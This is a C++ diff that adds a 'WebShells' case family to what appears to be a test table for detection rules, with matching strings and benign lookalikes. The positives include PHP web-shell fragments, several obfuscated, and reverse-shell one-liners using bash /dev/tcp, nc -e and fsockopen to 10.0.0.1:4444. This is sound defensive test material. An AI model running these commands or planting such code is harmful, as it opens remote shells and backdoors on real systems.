@@ -770,6 +770,21 @@ const std::vector<FamilyCase>& familyCases() {
        {"<!DOCTYPE html>", R"(<?xml version="1.0" encoding="UTF-8"?>)", "The system entity is public",
         "see file: report.pdf", "https://files.example.com/docs/file.pdf", "profile://settings", "datafile://",
         "Entity Framework: public class Order", "&amp; &lt; &gt;", "php is fun; zip it up"}},
+      {"WebShells",
+       {{"kavren.webshell.php",
+         {"<?php eval($_POST['cmd']); ?>", "@eval( $_REQUEST[\"x\"] )", "EVAL(base64_decode(\"ZWNobyAx\"))",
+          "eval/**/($_GET[1])", "eval /* x */ (gzinflate($d))", "assert($_POST[x])", "create_function('', $_GET['c'])",
+          "preg_replace('/.*/e', $_POST['x'], '')", "system(\"id\")", "shell_exec ( $_GET['c'] )",
+          "passthru/**/('ls')", "proc_open($cmd, $d, $p)", "popen(str_rot13('vq'), 'r')", "exec(`id`)",
+          "eval%28%24_POST%5B1%5D%29"}},
+        {"kavren.webshell.generic",
+         {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", "nc -e /bin/sh 10.0.0.1 4444",
+          "ncat.exe 10.0.0.1 4444 -e /bin/sh", "nc 10.0.0.1 4444 -ve /bin/bash", "mkfifo /tmp/f",
+          "php -r '$s=fsockopen(\"10.0.0.1\",4444);'", "/uploads/c99.php", "/wso.php", "r57shell.php", "weevely",
+          "a reverse-shell one-liner", "install the backdoor", "exec 5<>/dev/udp/10.0.0.1/53"}}},
+       {"The system (v2) is down", "Please evaluate (carefully) the proposal", "assertive (adj.)",
+        "exec summary (PDF)", "my back door is open", "nc state fans", "reverse shelling peanuts", "/dev/tty",
+        "I love shellfish", "systems(3)", "the evaluation ($5 fee)", "wsop.php.net"}},
   };
   return cases;
 }
